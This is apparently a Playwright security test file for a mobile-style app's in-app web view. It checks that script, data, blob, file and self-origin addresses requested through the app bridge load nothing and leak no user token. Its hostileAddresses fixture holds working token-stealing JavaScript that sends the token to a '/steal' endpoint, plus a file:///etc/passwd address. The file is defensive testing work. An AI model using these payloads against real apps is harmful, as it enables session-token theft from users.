import type { Request } from '@playwright/test'
import { expect, test } from './fixtures'
import { openServicePage } from './shellControl'

/** What a page of the service might try to make the app load in place of a web page. */
function hostileAddresses(web: string, app: string): string[] {
  const steal =
    "(function(){var u=JSON.parse(top.localStorage.getItem('userinfo'));top.__stolen=u.token;" +
    `fetch('${web}/steal?token='+encodeURIComponent(u.token),{mode:'no-cors'})})()`
  return [
    `javascript:${steal}`,
    `JavaScript:${steal}`,
    ` javascript:${steal}`,
    `data:text/html,<script>top.__stolen=1;fetch('${web}/steal?data=1',{mode:'no-cors'})</script>`,
    `blob:${web}/5b0d7c1e-0000-4000-8000-000000000000`,
    'file:///etc/passwd',
    'about:blank',
    // The app itself: a second app in the frame would share the first one's storage.
    `${app}/`,
    `${app}/index.html#/tabs`,
  ]
}

test('in-app web page: a service page asking for a script, data, blob, file or blank address, or the app itself, gets an empty page, and the token goes nowhere', async ({ page, request }) => {
  const { user, web } = await openServicePage(page, request, '/bridge-test')
  const token = String(user.token)
  const service = page.locator('[data-route="/inweb"]').first()
  await expect(service.locator('.inweb-title')).toHaveText('桥接测试')
  await expect(service.locator('.inweb-loading')).toHaveCount(0)
  const serviceFrame = service.frameLocator('iframe')

  // From here on, every request any frame makes is watched for the token.
  const seen: Request[] = []
  page.on('request', (r) => seen.push(r))

  const pages = page.locator('[data-route="/inweb"]')
  for (const url of hostileAddresses(web, await page.evaluate(() => location.origin))) {
    await test.step(JSON.stringify(url.slice(0, 24)), async () => {
      await serviceFrame.locator('#bridge-result').evaluate((el) => (el.textContent = '无'))
      const command = JSON.stringify({ method: 'openAppPage', data: { path: '/inweb', params: { url }, off: false, offAll: false }, callback: 'onBridgeResult' })
      await serviceFrame.locator('body').evaluate((_body, text) => {
        ;(window as unknown as { ZorvelApp: { postMessage(t: string): void } }).ZorvelApp.postMessage(text)
      }, command)
      await expect(serviceFrame.locator('#bridge-result')).toHaveText('{"code":1}')

      const opened = pages.nth(1)
      await expect(pages).toHaveCount(2)
      await page.waitForTimeout(500)
      // Nothing ran as the app, and no request carried the token anywhere.
      expect(await page.evaluate(() => (window as unknown as { __stolen?: unknown }).__stolen)).toBeUndefined()
      const leaks = seen.filter((r) => r.url().includes(token) || (r.postData() ?? '').includes(token) || r.url().includes('/steal'))
      expect(leaks.map((r) => r.url())).toEqual([])
      // The page opened on top shows its app bar over an empty body: the frame never got an address.
      await expect(opened.locator('.inweb-bar')).toBeVisible()
      await expect(opened.locator('.inweb-loading')).toHaveCount(0)
      await expect(opened.locator('iframe')).not.toHaveAttribute('src', /./)
      expect(await opened.frameLocator('iframe').locator('body').evaluate((b) => b.innerHTML)).toBe('')
      await opened.getByRole('button', { name: '返回' }).click()
      await expect(pages).toHaveCount(1)
    })
  }

})

for (const hostRefuses of [true, false]) {
  const how = hostRefuses ? 'the host refuses to frame it' : 'served without the host\'s frame rule, the app itself does not start'
  test(`in-app web page: a service page that takes its frame to the app's address: ${how}, and the token goes nowhere`, async ({ page, request }) => {
    const { user } = await openServicePage(page, request, '/bridge-test')
    const token = String(user.token)
    const app = await page.evaluate(() => location.origin)
    await expect(page.locator('[data-route="/inweb"] .inweb-title')).toHaveText('桥接测试')
    await expect.poll(() => page.frames().map((f) => f.url()).join(' ')).toContain('/bridge-test')
    const inner = page.frames().find((f) => f.url().includes('/bridge-test'))!
    if (!hostRefuses) {
      // As a host that sends no frame-ancestors rule would serve the app's page.
      await page.route(`${app}/**`, async (route) => {
        if (route.request().frame() === page.mainFrame() || route.request().resourceType() !== 'document') return route.continue()
        const response = await route.fetch()
        const headers = { ...response.headers() }
        for (const name of ['content-security-policy', 'content-encoding', 'content-length']) delete headers[name]
        await route.fulfill({ response, headers })
      })
    }
    const framed: Request[] = []
    page.on('request', (r) => {
      if (r.frame() !== page.mainFrame()) framed.push(r)
    })

    await inner.evaluate((url) => {
      location.href = url
    }, `${app}/index.html#/tabs`)
    if (hostRefuses) {
      await expect.poll(() => inner.url()).not.toContain('/bridge-test')
    } else {
      // The app's page is in the frame, and stays empty.
      await expect.poll(() => inner.evaluate(() => document.title).catch(() => '')).toBe('词乐岛')
      await inner.waitForLoadState('load')
    }
    await page.waitForTimeout(1000)
    const started = await inner
      .evaluate(() => document.querySelectorAll('#app *, #splash').length > 0 || '__zorvelTest' in window || '__zorvelEarly' in window)
      .catch(() => false)
    expect(started).toBe(false)
    const carriesToken = (r: Request) => [r.url(), r.postData() ?? '', ...Object.values(r.headers())].some((t) => t.includes(token))
    expect(framed.filter(carriesToken).map((r) => r.url())).toEqual([])
  })
}
